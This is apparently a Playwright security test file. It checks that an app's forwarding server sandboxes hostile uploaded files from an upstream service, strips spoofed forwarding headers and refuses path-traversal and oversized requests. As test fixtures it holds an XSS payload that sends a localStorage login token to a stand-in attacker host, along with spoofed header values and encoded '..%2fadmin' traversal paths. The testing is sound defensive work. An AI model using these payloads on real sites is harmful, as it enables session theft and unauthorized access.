// The app's server forwarding to a service: what the service answers never runs as the app,
// and what a client makes up about forwarding never reaches the service.
import { createServer, type IncomingHttpHeaders, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { test as base, expect } from '../fixtures'
import { startAppServer, type Started } from '../app-server'
import { ATTACKER } from './vectors'

interface Upstream { origin: string; heard: { url: string; headers: IncomingHttpHeaders }[]; server: Server }

// Half a second of silence, so that a player has something to play.
function wav(): Buffer {
  const rate = 8000
  const samples = rate / 2
  const b = Buffer.alloc(44 + samples * 2)
  b.write('RIFF', 0); b.writeUInt32LE(36 + samples * 2, 4); b.write('WAVE', 8)
  b.write('fmt ', 12); b.writeUInt32LE(16, 16); b.writeUInt16LE(1, 20); b.writeUInt16LE(1, 22)
  b.writeUInt32LE(rate, 24); b.writeUInt32LE(rate * 2, 28); b.writeUInt16LE(2, 32); b.writeUInt16LE(16, 34)
  b.write('data', 36); b.writeUInt32LE(samples * 2, 40)
  return b
}

const STEAL = `fetch('${ATTACKER}/stolen?' + encodeURIComponent(localStorage.getItem('storage:USERINFO') || 'none')); alert('ran')`
const HOSTILE: Record<string, [string, string | Buffer]> = {
  '/app/vokiDigitalHuman/uploads/evil.svg': ['image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${STEAL}</script></svg>`],
  '/app/vokiDigitalHuman/uploads/evil.html': ['text/html', `<!doctype html><p>上传的页面</p><script>${STEAL}</script>`],
  '/app/vokiDigitalHuman/uploads/evil.txt': ['text/plain', `<script>${STEAL}</script>`],
  '/app/vokiDigitalHuman/uploads/evil.js': ['text/javascript', STEAL],
  '/app/vokiDigitalHuman/uploads/voice.wav': ['audio/wav', wav()],
}

const test = base.extend<object, { upstream: Upstream; forwarding: Started }>({
  // A service of the test's making: hostile uploads of its own, everything else from the stand-in.
  upstream: [async ({ appServer }, use) => {
    const standin = appServer.origin
    const heard: Upstream['heard'] = []
    const server = createServer(async (req, res) => {
      heard.push({ url: req.url ?? '', headers: req.headers })
      const hostile = HOSTILE[req.url ?? '']
      if (hostile) {
        // As a careless service might: its own lax policy, no nosniff.
        res.writeHead(200, { 'content-type': hostile[0], 'content-security-policy': "script-src * 'unsafe-inline'" })
        res.end(hostile[1])
        return
      }
      const chunks: Buffer[] = []
      for await (const c of req) chunks.push(c as Buffer)
      const headers = Object.fromEntries(Object.entries(req.headers).filter(([k]) => !['host', 'connection', 'content-length', 'transfer-encoding'].includes(k))) as Record<string, string>
      const r = await fetch(standin + (req.url ?? ''), { method: req.method, headers, body: chunks.length ? Buffer.concat(chunks) : undefined })
      res.writeHead(r.status, { 'content-type': r.headers.get('content-type') ?? 'application/octet-stream' })
      res.end(Buffer.from(await r.arrayBuffer()))
    })
    await new Promise<void>((r) => server.listen(0, '127.0.0.1', r))
    await use({ origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, heard, server })
    await new Promise<void>((r) => server.close(() => r()))
  }, { scope: 'worker' }],
  forwarding: [async ({ upstream }, use) => {
    const server = await startAppServer({ SERVICE_ORIGIN: upstream.origin, JSON_BODY_LIMIT: '64K', UPLOAD_BODY_LIMIT: '1M' })
    await use(server)
    await server.stop()
  }, { scope: 'worker' }],
})

test.describe('forwarded replies', () => {
  for (const path of Object.keys(HOSTILE).filter((p) => !p.endsWith('.wav'))) {
    test(`${path.split('/').pop()} opened directly runs nothing and reads no token`, async ({ page, forwarding, consoleGuard }) => {
      // The browser says that it kept the sandboxed reply from running; that is the point.
      consoleGuard.allow(/sandboxed|Blocked script execution|content policy refused|Content Security Policy/)
      const stolen: string[] = []
      const dialogs: string[] = []
      await page.context().route(`${ATTACKER}/**`, (r) => { stolen.push(r.request().url()); return r.fulfill({ body: '' }) })
      page.on('dialog', (d) => { dialogs.push(d.message()); void d.dismiss() })
      await page.goto(forwarding.origin + '/')
      await page.evaluate(() => localStorage.setItem('storage:USERINFO', JSON.stringify({ value: { id: 1, token: 'secret-token' }, expires: 0 })))

      const reply = await page.goto(forwarding.origin + path)
      // Whatever would run has run once the document's own load has finished (the sandbox
      // also keeps the test's own scripts out, so there is nothing to ask the page).
      await page.waitForLoadState('load')
      expect(dialogs).toEqual([])
      expect(stolen).toEqual([])
      expect(reply?.headers()['content-security-policy']).toBe("default-src 'none'; sandbox")
      expect(reply?.headers()['x-content-type-options']).toBe('nosniff')
    })
  }

  test('pictures and media from the service still show and play inside the app', async ({ page, forwarding, standin }) => {
    await standin.fail({
      path: 'Article/getContent',
      mode: 'reply',
      body: { code: 200, msg: 'ok', data: { id: 1, title: '素材', content: '<p><img src="/app/vokiDigitalHuman/image/empty-default.png" alt="图"></p><audio controls src="/app/vokiDigitalHuman/uploads/voice.wav"></audio>' } },
    })
    await page.goto(forwarding.origin + '/#/pages/article/content?id=1')
    const img = page.locator('.x-html img')
    await expect.poll(() => img.evaluate((el: HTMLImageElement) => el.complete && el.naturalWidth)).toBeGreaterThan(0)
    const audio = page.locator('.x-html audio')
    await expect.poll(() => audio.evaluate((el: HTMLAudioElement) => el.readyState)).toBeGreaterThanOrEqual(1)
    expect(await audio.evaluate((el: HTMLAudioElement) => el.duration)).toBeCloseTo(0.5, 1)
  })

  test('the app\'s page takes no script from the service path', async ({ page, forwarding, consoleGuard }) => {
    consoleGuard.allow(/content policy refused script-src|Content Security Policy|evil\.js/)
    const dialogs: string[] = []
    page.on('dialog', (d) => { dialogs.push(d.message()); void d.dismiss() })
    await page.goto(forwarding.origin + '/')
    await expect(page.locator('[data-test="entry"]').first()).toBeVisible()
    const loaded = await page.evaluate((src) => new Promise<string>((r) => {
      const s = document.createElement('script')
      s.src = src
      s.onload = () => r('loaded')
      s.onerror = () => r('refused')
      document.head.append(s)
    }), '/app/vokiDigitalHuman/uploads/evil.js')
    expect(loaded).toBe('refused')
    expect(dialogs).toEqual([])
  })
})

test.describe('forwarded requests', () => {
  test('carry the forwarder\'s own forwarding headers, never the client\'s', async ({ playwright, forwarding, upstream }) => {
    const client = await playwright.request.newContext()
    await client.get(forwarding.origin + '/app/vokiDigitalHuman/api/Config/index?platform=app', {
      headers: {
        'X-Forwarded-For': '10.0.0.1',
        'X-Forwarded-Host': 'evil.example',
        'X-Forwarded-Proto': 'https',
        Forwarded: 'for=10.0.0.1;host=evil.example',
        'X-Real-IP': '10.0.0.1',
        'X-Original-URL': '/admin',
        Connection: 'X-Internal',
        'X-Internal': 'root',
      },
    })
    await client.dispose()
    const { headers } = upstream.heard.filter((h) => h.url.includes('Config/index')).at(-1)!
    expect(headers).toMatchObject({ 'x-forwarded-for': '127.0.0.1', 'x-forwarded-host': new URL(forwarding.origin).host, 'x-forwarded-proto': 'http' })
    for (const name of ['forwarded', 'x-real-ip', 'x-original-url', 'x-internal']) expect(headers, name).not.toHaveProperty(name)
  })

  for (const path of ['api/..%2fadmin', 'api/..%5cadmin', 'api/%252e%252e/admin', 'api/User%2Finfo', 'api/..;/admin']) {
    test(`a path that decodes to a climb or a separator is refused: ${path}`, async ({ playwright, forwarding, upstream }) => {
      const before = upstream.heard.length
      const client = await playwright.request.newContext()
      const r = await client.get(`${forwarding.origin}/app/vokiDigitalHuman/${path}`)
      await client.dispose()
      expect(r.status()).toBe(400)
      expect(upstream.heard.length).toBe(before)
    })
  }

  test('bodies over the limits are refused, and the service never hears them', async ({ playwright, forwarding, upstream }) => {
    const client = await playwright.request.newContext()
    const before = upstream.heard.length
    const json = await client.post(`${forwarding.origin}/app/vokiDigitalHuman/api/Login/getVcode`, { data: { mobile: 'x'.repeat(100 * 1024) } })
    expect(json.status()).toBe(413)
    expect(await json.json()).toMatchObject({ code: 413 })
    const upload = await client.post(`${forwarding.origin}/app/vokiDigitalHuman/api/Upload/upload`, {
      multipart: { file: { name: 'a.mp4', mimeType: 'video/mp4', buffer: Buffer.alloc(1024 * 1024 + 32 * 1024) } },
    })
    expect(upload.status()).toBe(413)
    expect(upstream.heard.length).toBe(before)
    // Within the limits a body goes through.
    const small = await client.post(`${forwarding.origin}/app/vokiDigitalHuman/api/Login/getVcode`, { data: { mobile: '13800000001' } })
    expect(small.status()).toBe(200)
    expect(upstream.heard.length).toBe(before + 1)
    await client.dispose()
  })
})
